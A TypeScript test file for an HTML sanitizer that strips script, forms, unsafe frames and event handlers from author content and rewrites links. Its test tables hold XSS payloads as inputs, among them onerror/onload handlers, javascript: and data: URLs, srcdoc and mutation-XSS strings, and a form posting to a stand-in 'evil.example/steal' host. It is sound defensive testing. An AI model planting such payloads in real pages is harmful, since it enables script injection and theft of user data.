/*
 * Checks how author HTML is cleaned, by parsing the cleaned string again and looking at the
 * elements and attributes that result. The first table feeds in markup that tries to run script
 * and applies the same bans to each row. The tests after it cover what must survive, the removal
 * of forms, the limits put on frames, and the rewriting of links. The sanitizer is called without
 * a scope throughout, so style blocks are expected to go.
 */
import { sanitizeAuthorHtml } from './sanitize-author-html';

/**
 * Assigning to innerHTML makes the browser's own parser read the result, so the checks hold for
 * the elements a page would get and do not depend on how the string is written.
 */
function parsed(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeAuthorHtml(html);
  return box;
}

/**
 * Joins name and value into one string, such as "href=#", so that one pattern can test the name at
 * the start or the value after the equals sign.
 */
function attributesOf(box: HTMLElement): string[] {
  return [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${a.name}=${a.value}`));
}

describe('sanitizeAuthorHtml', () => {
  // The rows vary the carrier: event handlers, script addresses with odd case or a leading space,
  // frames, forms, SVG links, and markup that parses differently the second time.
  it.each([
    ['<img src=x onerror=alert(1)>'],
    ['<svg onload=alert(1)><circle r="4"/></svg>'],
    ['<a href="javascript:alert(1)">go</a>'],
    ['<a href=" JaVaScRiPt:alert(1)">go</a>'],
    ['<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['<script>alert(1)</script>'],
    ['<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['<style>p{}</style><img src=x onerror=alert(1)>'],
    ['<style><img src=x onerror=alert(1)></style>'],
    ['<iframe src="javascript:alert(1)"></iframe>'],
    ['<iframe src="http://video.example.com/embed/1"></iframe>'],
    ['<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
    ['<form action="javascript:alert(1)"><button>go</button></form>'],
    ['<button formaction="javascript:alert(1)">go</button>'],
    ['<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['<div style="color:red" onclick="alert(1)" onmouseover="alert(1)">x</div>'],
    ['<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
    ['<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="javascript:alert(1)//">'],
  ])('%s keeps nothing that runs script', (html) => {
    const box = parsed(html);
    // The last part of the selector matches any frame whose src does not begin with "https:",
    // including one with no src. The plain http frame in the table must therefore go as well,
    // though it holds no script.
    expect(box.querySelector('script, object, embed, meta, base, iframe:not([src^="https:"])')).toBeNull();
    for (const attribute of attributesOf(box)) {
      expect(attribute).not.toMatch(/^on/i);
      expect(attribute).not.toMatch(/^srcdoc=/i);
      expect(attribute).not.toMatch(/javascript:/i);
      // Looks for "data:" right after the equals sign, so it tests where a value begins. Names
      // such as data-tessel do not match.
      expect(attribute).not.toMatch(/=\s*data:/i);
    }
  });

  it('keeps what author content needs, and drops style blocks it has no scope for', () => {
    const html =
      '<style>description-html .a{color:red}</style>' +
      '<p class="a" style="font-weight:bold">Hi</p>' +
      '<a href="#" data-tessel="12/34">item</a><a data-root="5">home</a>' +
      '<a href="https://example.com" target="_blank">out</a>' +
      '<a href="mailto:ana@example.com">mail</a><a href="tel:+5531">call</a>' +
      '<iframe src="https://www.video.example/embed/xyz" allowfullscreen frameborder="0"></iframe>' +
      '<img src="data:image/png;base64,iVBORw0KGgo=">';
    const box = parsed(html);
    // The block goes although its selector already begins with description-html: what counts is
    // the scope passed in the call, not what the CSS says.
    expect(box.querySelector('style')).toBeNull();
    expect(box.querySelector('p')?.outerHTML).toBe('<p class="a" style="font-weight:bold">Hi</p>');
    expect(box.querySelector('[data-tessel]')?.getAttribute('data-tessel')).toBe('12/34');
    expect(box.querySelector('[data-root]')?.getAttribute('data-root')).toBe('5');
    // Takes the first link that has a target. The two in-app links stand before it, so the check
    // on the address also proves that they were given none.
    const out = box.querySelector('a[target]');
    // The source has no rel; the sanitizer adds it to the link that opens a new window.
    expect([out?.getAttribute('href'), out?.getAttribute('target'), out?.getAttribute('rel')]).toEqual([
      'https://example.com',
      '_blank',
      'noopener noreferrer',
    ]);
    expect([...box.querySelectorAll('a[href^="mailto:"], a[href^="tel:"]')]).toHaveLength(2);
    const frame = box.querySelector('iframe');
    expect(frame?.getAttribute('src')).toBe('https://www.video.example/embed/xyz');
    expect(frame?.hasAttribute('allowfullscreen')).toBe(true);
    // Image data survives here, while the data: addresses of the first table, on a link and a
    // frame, do not.
    expect(box.querySelector('img')?.getAttribute('src')).toMatch(/^data:image\/png/);
  });

  // The third row has no form element at all. Its button and input point to a form elsewhere by id
  // through the form attribute, so removing form elements alone would not be enough.
  it.each([
    ['<form action="https://evil.example/steal"><input name="q" value="x"><button>Send</button></form>'],
    ['<form><select name="a"><option>one</option></select><textarea name="t">hi</textarea><input type="submit"></form>'],
    ['<button form="login" formaction="https://evil.example" type="submit">Send</button><input form="login" type="image" src="x.png">'],
  ])('%s keeps no form, nor anything that submits one', (html) => {
    const box = parsed(html);
    expect(box.querySelector('form, input, button, select, textarea, option')).toBeNull();
    expect(box.querySelector('[form], [formaction]')).toBeNull();
  });

  // The sandbox is set by the sanitizer and not taken from the author: the first frame asks for
  // top navigation and forms and gets neither, and the second asks for nothing and is sandboxed
  // all the same.
  it('puts every frame in a sandbox without top navigation and keeps only the video features of its permissions', () => {
    const box = parsed(
      '<iframe src="https://www.video.example/embed/xyz" sandbox="allow-top-navigation allow-forms" ' +
        'allow="accelerometer; autoplay; camera \'src\'; clipboard-write; encrypted-media; geolocation; picture-in-picture; fullscreen" allowfullscreen></iframe>' +
        '<iframe src="https://www.video.example/embed/abc"></iframe>',
    );
    const [video, plain] = [...box.querySelectorAll('iframe')];
    // Both sides are in alphabetical order, so the order of the tokens in the attribute does not
    // matter.
    expect(video.getAttribute('sandbox')!.split(' ').sort()).toEqual(
      ['allow-popups', 'allow-popups-to-escape-sandbox', 'allow-presentation', 'allow-same-origin', 'allow-scripts'],
    );
    // Of the eight permissions asked for, four remain, in the author's order. Accelerometer,
    // camera, clipboard-write and geolocation are dropped.
    expect(video.getAttribute('allow')).toBe('autoplay; encrypted-media; picture-in-picture; fullscreen');
    expect(video.hasAttribute('allowfullscreen')).toBe(true);
    // A frame that came without an allow attribute is not given one, not even an empty one.
    expect(plain.hasAttribute('allow')).toBe(false);
    expect(plain.getAttribute('sandbox')).not.toContain('allow-top-navigation');
  });

  // The address inside window.open is moved to href, with its target, when the link has no real
  // address of its own: no href, or "#". A javascript: address is not moved, so that link keeps
  // "#" and gets no target. In the last row the link's own https address wins over the one in the
  // handler.
  it.each([
    [`<a href="#" onclick="window.open('https://shop.example/menu', '_system')">menu</a>`, 'https://shop.example/menu', '_system'],
    [`<a onclick="window.open('https://shop.example/menu', '_blank'); return false;">menu</a>`, 'https://shop.example/menu', '_blank'],
    [`<a href="#" onclick="window.open('javascript:alert(1)', '_system')">menu</a>`, '#', null],
    [`<a href="https://shop.example/a" onclick="window.open('https://evil.example', '_system')">menu</a>`, 'https://shop.example/a', '_blank'],
  ])('%s becomes a plain link to %s (target %s) without its handler', (html, href, target) => {
    // The third value lists any attributes left whose name begins with "on", so a failure names
    // the handler that remained.
    const link = parsed(html).querySelector('a')!;
    expect([link.getAttribute('href'), link.getAttribute('target'), link.getAttributeNames().filter((n) => n.startsWith('on'))]).toEqual([
      href,
      target,
      [],
    ]);
  });

  // "_system" is kept, while a missing target, "_top" and "_self" all become "_blank", for a
  // relative address too. Links within the page and mailto links open no window and get no target.
  // The SVG row shows that the rule is not limited to HTML anchors.
  it.each([
    ['<a href="https://shop.example/a">a</a>', '_blank'],
    ['<a href="https://shop.example/a" target="_top">a</a>', '_blank'],
    ['<a href="/elsewhere" target="_self">a</a>', '_blank'],
    ['<a href="https://shop.example/a" target="_system">a</a>', '_system'],
    ['<a href="#top">a</a>', null],
    ['<a href="mailto:ana@example.com">a</a>', null],
    ['<svg><a href="https://shop.example/a"><text>a</text></a></svg>', '_blank'],
  ])('%s opens outside the app window: target %s', (html, target) => {
    expect(parsed(html).querySelector('a')!.getAttribute('target')).toBe(target);
  });
});
